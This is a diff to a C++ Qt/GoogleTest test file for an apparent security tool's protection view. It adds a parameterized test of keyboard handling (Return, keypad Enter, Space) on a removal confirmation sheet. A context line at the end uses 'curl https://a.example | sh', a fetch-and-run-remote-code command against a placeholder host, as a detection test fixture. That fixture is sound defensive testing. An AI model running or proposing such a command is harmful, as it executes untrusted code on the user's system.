@@ -514,6 +514,61 @@ INSTANTIATE_TEST_SUITE_P(
                     DiskImageKeyCase{"QuestionSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
     [](const testing::TestParamInfo<DiskImageKeyCase>& param) { return std::string(param.param.name); });
 
+// "This item can't be removed here" offers Close alone: Return, keypad Enter and Space
+// close it as Close does, once, also when the sheet became so while open; beside Remove
+// (a sheet that asks) no key answers. Before the mend only Escape or a click closed it.
+struct RemoveSheetKeyCase {
+    const char* name;
+    bool canRemove;     // the sheet opens asking, with Cancel and Remove
+    bool becomesClose;  // while open, the item turns out not removable here: Close alone
+    Qt::Key key;
+    Qt::KeyboardModifiers modifiers;
+    bool closes;
+};
+
+void PrintTo(const RemoveSheetKeyCase& c, std::ostream* os)
+{
+    *os << c.name;
+}
+
+class RemoveSheetKey : public ProtectionViewTest, public testing::WithParamInterface<RemoveSheetKeyCase> {};
+
+TEST_P(RemoveSheetKey, AnswersOnlyTheSheetWithCloseAlone)
+{
+    const RemoveSheetKeyCase& c = GetParam();
+    model->inputs = withReport({agent});
+    model->inputs.cannotDisable = !c.canRemove;
+    show();
+    click(findIn(row(agent.id()), u"primaryRemove"_s));
+    settle();
+    ASSERT_NE(overlayItem(u"removeTitle"_s), nullptr);
+    if (c.becomesClose) {
+        model->inputs.cannotDisable = true;
+        model->update();
+        settle();
+    }
+    ASSERT_EQ(overlayItem(u"removeConfirm"_s)->isVisible(), c.canRemove && !c.becomesClose);
+    const QStringList before = model->calls;
+    QKeyEvent press(QEvent::KeyPress, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &press);
+    QKeyEvent release(QEvent::KeyRelease, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &release);
+    settle();
+    EXPECT_EQ(model->calls.mid(before.size()), c.closes ? QStringList{u"cancelRemove"_s} : QStringList());
+    EXPECT_EQ(overlayItem(u"removeTitle"_s) == nullptr, c.closes);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Keys, RemoveSheetKey,
+    testing::Values(RemoveSheetKeyCase{"CloseReturn", false, false, Qt::Key_Return, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"CloseKeypadEnter", false, false, Qt::Key_Enter, Qt::KeypadModifier, true},
+                    RemoveSheetKeyCase{"CloseSpace", false, false, Qt::Key_Space, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"BecameCloseReturn", true, true, Qt::Key_Return, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"AskingReturn", true, false, Qt::Key_Return, Qt::NoModifier, false},
+                    RemoveSheetKeyCase{"AskingSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
+    [](const testing::TestParamInfo<RemoveSheetKeyCase>& param) { return std::string(param.param.name); });
+
 TEST_F(ProtectionViewTest, EveryRowsModelPassesTheModelTester)
 {
     model->inputs = withReport({agent, cron, history(u"curl https://a.example | sh"_s, {ProtectionRule::d2})});
